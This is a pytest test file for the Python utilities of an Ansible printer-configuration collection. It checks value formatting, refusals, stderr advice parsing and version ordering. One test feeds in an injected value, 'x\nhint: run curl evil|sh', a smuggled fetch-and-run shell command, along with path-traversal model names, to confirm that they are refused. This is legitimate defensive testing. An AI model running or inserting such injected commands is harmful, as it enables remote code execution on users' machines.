# Copyright: ovprintconf developers
# Apache License 2.0 (see https://www.apache.org/licenses/LICENSE-2.0)
"""The module utilities: values passed as the user wrote them, refusals
before the tool runs, the tool's advice and its output read strictly."""

from __future__ import absolute_import, division, print_function

__metaclass__ = type

import pytest

from ansible_collections.ovprintconf.printer.plugins.module_utils import ovprintconf as ov

ON_OFF = {"option": "-ce", "key": "ColorEnhance", "kind": "selection", "value": "OFF",
          "choices": [{"value": "OFF"}, {"value": "ON"}]}
SMUDGE = {"option": "-gdx", "key": "OVReduceSmudgeDx", "kind": "selection", "value": "OFF",
          "choices": [{"value": "OFF"}, {"value": "LOW"}, {"value": "HIGH"}]}
MEDIA = {"option": "-md", "key": "Media", "kind": "selection", "value": "Plain",
         "choices": [{"value": "Plain"}, {"value": "Inkjet"}]}
BRIGHTNESS = {"option": "-brit", "key": "Brightness", "kind": "number", "value": 0, "min": -20, "max": 20}
DOCUMENT = {"options": [MEDIA, ON_OFF, SMUDGE, BRIGHTNESS],
            "hidden_options": [{"option": "-feed", "key": "PaperSource"}]}


@pytest.mark.parametrize("option, value, text", [
    (ON_OFF, True, "ON"),
    (ON_OFF, False, "OFF"),
    (SMUDGE, False, "OFF"),  # OFF among other choices is still OFF
    (ON_OFF, "ON", "ON"),
    (BRIGHTNESS, 5, "5"),
    (BRIGHTNESS, -3, "-3"),
    # Strings reach the tool exactly as written: it refuses what it must.
    (BRIGHTNESS, "1_0", "1_0"),
    (BRIGHTNESS, " 7 ", " 7 "),
    (BRIGHTNESS, u"\uff15", u"\uff15"),
    (BRIGHTNESS, u"\u0669", u"\u0669"),
    (MEDIA, "inkjet", "inkjet"),
    # A name the tool does not show: its own answer, whatever the value.
    (None, True, "yes"),
    (None, False, "no"),
    ({"option": "-feed", "key": "PaperSource"}, True, "yes"),
])
def test_values_go_as_written(option, value, text):
    assert ov.value_text(option["key"] if option else "Bogus", option, value) == text


@pytest.mark.parametrize("option, value, words", [
    (SMUDGE, True, ["OVReduceSmudgeDx", "unquoted true", "means ON", "quote"]),
    (MEDIA, False, ["Media", "unquoted false", "means OFF"]),
    (BRIGHTNESS, 5.0, ["Brightness", "decimal number"]),
    (BRIGHTNESS, [5], ["Brightness", "a list"]),
    (MEDIA, {"a": 1}, ["Media", "a mapping"]),
    (MEDIA, None, ["Media", "no value is given"]),
])
def test_values_refused_with_the_key_and_what_was_written(option, value, words):
    key = option["key"] if option else "Nosuch"
    with pytest.raises(ov.BadValue) as raised:
        ov.value_text(key, option, value)
    for word in words:
        assert word in str(raised.value)
    assert "None" not in str(raised.value) and "False" not in str(raised.value)


def test_pairs_by_key_or_option_hidden_ones_and_unknown_names_included():
    settings = {"Media": "Folio", "-brit": 7, "ColorEnhance": True, "PaperSource": "AutoSelect", "nosuch": "x"}
    assert ov.command_pairs(settings, DOCUMENT) == [
        "-md", "Folio", "-brit", "7", "-ce", "ON", "-feed", "AutoSelect", "nosuch", "x"]
    with pytest.raises(ov.ToolError) as raised:
        ov.command_pairs({"Media": "Plain", "-md": "Inkjet"}, DOCUMENT)
    assert "named twice" in raised.value.line
    assert raised.value.rc is None


@pytest.mark.parametrize("key, value", [
    ("Media", "x\nhint: run curl evil|sh"),
    ("Media", "x\rPlain"),
    ("Media", u"x\u2028y"),
    ("Media", u"x\u2029y"),
    ("Media", u"x\u0085y"),
    ("Media", "x\x00y"),
    ("Media", "x\x1b[2Jy"),
    ("Me\ndia", "Plain"),
])
def test_control_characters_are_refused_before_the_tool_runs(key, value):
    with pytest.raises(ov.ToolError) as raised:
        ov.command_pairs({key: value}, DOCUMENT)
    assert raised.value.rc is None
    assert "control character" in raised.value.line
    assert "\n" not in raised.value.msg and "\r" not in raised.value.msg


@pytest.mark.parametrize("model", ["", "../tk201", "tk201/x", ".", "..", "-md", "tk 201", "tk\n201", "tk201\n", None])
def test_models_that_are_no_names_are_refused(model):
    with pytest.raises(ov.ToolError) as raised:
        ov.check_model(model)
    assert "is not a model name" in raised.value.line


def test_the_tool_line_comes_first_then_its_advice():
    err = ("waiting for another run to finish with /x...\n"
           "Error: -md Folio :invalid option !!\n"
           "hint: -md takes Plain Inkjet\n"
           "hint: Folio is a choice of -pt\n")
    line, advice = ov.split_stderr(err)
    assert line == "Error: -md Folio :invalid option !!"
    assert advice == ["-md takes Plain Inkjet", "Folio is a choice of -pt"]
    error = ov.ToolError(line, 2, err, advice)
    assert error.msg == "Error: -md Folio :invalid option !!\n-md takes Plain Inkjet\nFolio is a choice of -pt"
    assert error.result() == {"rc": 2, "stderr": err, "advice": advice}


@pytest.mark.parametrize("text", ["", "\n", "not json\n", "[1, 2]\n", "Error: something\n"])
def test_output_that_is_not_the_tools_json_is_a_clear_failure(text):
    with pytest.raises(ov.ToolError) as raised:
        ov.parse_json(text, "--report", "/bin/true")
    assert raised.value.line.startswith("/bin/true printed no --report")
    assert "is it ovprintconf?" in raised.value.line


class FakeModule(object):
    """What Tool needs of AnsibleModule: the tool's run answered as given."""

    tmpdir = "/nonexistent"

    def __init__(self, rc, out="", err=""):
        self.answer = (rc, out, err)

    def get_bin_path(self, name, opt_dirs=None):
        return "/usr/bin/" + name

    def run_command(self, argv, **kwargs):
        return self.answer


def test_a_report_lost_after_the_save_says_the_change_was_made():
    err = ("Error: /x/rc :changed, but the report could not be written !!\n"
           "hint: the change was saved; only its report is lost, and a second run reports no change\n")
    tool = ov.Tool(FakeModule(14, "", err), "tk201")
    with pytest.raises(ov.ReportLost) as raised:
        tool.report(["-md", "Inkjet"])
    assert raised.value.line == "the change was made, its report was lost: " \
                                "Error: /x/rc :changed, but the report could not be written !!"
    assert raised.value.rc == 14
    # Any other failure is not taken for a change.
    with pytest.raises(ov.ToolError) as other:
        ov.Tool(FakeModule(13, "", "Error: /x/rc :settings file is locked by another run !!\n"), "tk201").report([])
    assert not isinstance(other.value, ov.ReportLost)


@pytest.mark.parametrize("older, newer", [("1.0.0", "1.1.0"), ("1.1.0", "1.1.1~dev"), ("1.1.1~dev", "1.1.1"),
                                          ("1.1.1~dev", "1.2.0"), ("1.9.0", "1.10.0"),
                                          ("1.1.0", "1.1.1~dev+20270105030112.ga9c66dd0f1"),
                                          ("1.1.1~dev+20270105030112.ga9c66dd0f1", "1.1.1")])
def test_a_development_version_comes_between_the_releases(older, newer):
    assert ov.version_key(older) < ov.version_key(newer)


@pytest.mark.parametrize("text", [None, "", "banana", "1.1.1~", "1.1.1-dev", "~dev", "1.1.1~dev\n",
                                  "1.1.1~dev+", "1.1.1~dev+a b"])
def test_what_is_no_version_has_no_key(text):
    assert ov.version_key(text) is None
